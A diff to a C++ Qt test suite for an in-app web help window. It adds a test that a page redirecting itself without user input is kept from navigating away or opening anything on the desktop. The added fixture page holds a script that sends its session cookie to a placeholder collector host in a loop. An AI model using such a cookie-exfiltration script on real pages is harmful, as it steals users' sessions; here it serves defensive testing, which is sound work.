@@ -58,6 +58,14 @@ public Q_SLOTS:
     void open(const QUrl& url) { opened.append(url); }
 };
 
+// A page that sets its own address again and again, to another site with its cookie in it, and
+// never waits for the user.
+const QByteArray kWanderingPage = "<html><body><script>document.cookie = 'session=s3cr3t';"
+                                  "let n = 0; const t = setInterval(() => {"
+                                  "  location.href = 'https://www.example.test/collect?' + document.cookie + '&n=' + n;"
+                                  "  if (++n === 15) { clearInterval(t); }"
+                                  "}, 50);</script></body></html>";
+
 // A page of links, each a band 60 px high across the page, from the top: an unknown scheme, a
 // mail link with an attachment, another site, the help centre over plain http, and another
 // article of the help centre; below them a frame of another site (`framePort`).
@@ -124,6 +132,9 @@ protected:
     LocalHelpSite site{[this](const QByteArray& path) -> QByteArray {
         if (path == "/hc/en-us/articles/links") {
             return linksPage(site.port(), elsewhere.port());
+        }
+        if (path == "/hc/en-us/articles/wandering") {
+            return kWanderingPage;
         }
         return path.startsWith("/hc/") ? QByteArray("<html><body style='background:#fff'><h1>Help</h1></body></html>")
                                        : QByteArray();
@@ -279,6 +290,19 @@ TEST_F(WebWindowControllerTest, APageStaysOnItsSiteAndOnlyClickedLinksLeaveThrou
     EXPECT_TRUE(desktop.opened.isEmpty());
     EXPECT_EQ(leftForTheDesktop.size(), 2);
     EXPECT_TRUE(elsewhere.paths.isEmpty());
+}
+
+TEST_F(WebWindowControllerTest, APageThatSetsItsAddressWithoutTheUsersInputOpensNothingOutside)
+{
+    DesktopRecorder desktop;
+    controller.show(site.url(QStringLiteral("/hc/en-us/articles/wandering")).toString());
+    ASSERT_TRUE(waitFor([&]() { return loaded(); }));
+    controller.setWebViewHidden(false);
+    // All 15 tries reached the window, and it kept them all in.
+    ASSERT_TRUE(waitFor([&]() { return webView()->property("refusedNavigations").toInt() >= 15; }));
+    EXPECT_TRUE(leftForTheDesktop.isEmpty()) << leftForTheDesktop.size() << " left for the desktop";
+    EXPECT_TRUE(desktop.opened.isEmpty());
+    EXPECT_EQ(webView()->property("url").toUrl(), site.url(QStringLiteral("/hc/en-us/articles/wandering")));
 }
 
 } // namespace
